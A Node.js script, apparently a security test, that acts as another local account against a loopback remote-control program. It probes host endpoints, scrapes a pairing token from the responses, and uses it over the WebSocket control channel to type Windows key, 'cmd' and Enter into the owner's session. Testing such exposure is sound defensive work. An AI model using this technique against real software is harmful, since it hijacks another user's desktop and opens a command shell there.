// Runs as another account of the same PC against a program on a loopback port and does what
// such an account could: read every host path, and with a pairing token found anywhere, open the
// control channel and type into the owner's session. Prints one JSON line of what it got.
// Usage: node other_account.mjs PORT
import net from 'node:net';
import crypto from 'node:crypto';

const port = Number(process.argv[2]);

/** One HTTP/1.1 request over a fresh connection; resolves with { status, body }. */
function ask(method, target, body = '') {
  return new Promise((resolve) => {
    const sock = net.connect(port, '127.0.0.1');
    const chunks = [];
    sock.on('connect', () => sock.write(`${method} ${target} HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n` +
      `Connection: close\r\nContent-Type: application/json\r\nContent-Length: ${Buffer.byteLength(body)}\r\n\r\n${body}`));
    sock.on('data', (c) => chunks.push(c));
    sock.on('error', () => {});
    sock.on('close', () => {
      const text = Buffer.concat(chunks).toString('latin1');
      const m = /^HTTP\/1\.1 (\d+)/.exec(text);
      resolve({ status: m ? Number(m[1]) : 0, body: text.slice(text.indexOf('\r\n\r\n') + 4) });
    });
  });
}

/** A masked client text frame. */
function frame(text) {
  const payload = Buffer.from(text);
  const mask = crypto.randomBytes(4);
  const head = Buffer.from([0x81, 0x80 | payload.length]);
  return Buffer.concat([head, mask, payload.map((b, i) => b ^ mask[i % 4])]);
}

/** Opens the control channel with the token and sends the Windows key, "cmd" and Enter. */
function typeInto(token) {
  return new Promise((resolve) => {
    const sock = net.connect(port, '127.0.0.1');
    let text = '';
    sock.on('connect', () => sock.write(`GET /ws?k=${token} HTTP/1.1\r\nHost: 127.0.0.1:${port}\r\n` +
      'Upgrade: websocket\r\nConnection: Upgrade\r\nSec-WebSocket-Version: 13\r\n' +
      `Sec-WebSocket-Key: ${crypto.randomBytes(16).toString('base64')}\r\n\r\n`));
    sock.on('data', (c) => {
      text += c.toString('latin1');
      if (!text.startsWith('HTTP/1.1 101')) return;
      for (const m of ['{"t":"vk","code":91}', '{"t":"key","text":"cmd"}', '{"t":"vk","code":13}']) sock.write(frame(m));
      setTimeout(() => { sock.destroy(); resolve(true); }, 300);
    });
    sock.on('error', () => resolve(false));
    sock.on('close', () => resolve(text.startsWith('HTTP/1.1 101')));
  });
}

const tries = [
  ['GET', '/host/status'], ['GET', '/host'], ['GET', '/host/qr.png'], ['GET', '/host/qr_remote.png'],
  ['POST', '/host/remote', '{"enabled":true}'], ['POST', '/host/settings', '{"sens":7}'],
  ['GET', '/host/status?s='], ['GET', `/host/status?s=${'A'.repeat(22)}`], ['POST', '/host/quit?k=0000000000000000'],
];
const answers = [];
let token = '';
for (const [method, target, body] of tries) {
  const r = await ask(method, target, body);
  answers.push([method, target, r.status]);
  const m = /"token":"([0-9a-f]{16})"/.exec(r.body) || /[?&]k=([0-9a-f]{16})/.exec(r.body);
  if (m) token = m[1];
}
const typed = token ? await typeInto(token) : false;
process.stdout.write(JSON.stringify({ uid: process.getuid(), answers, token, typed }) + '\n');
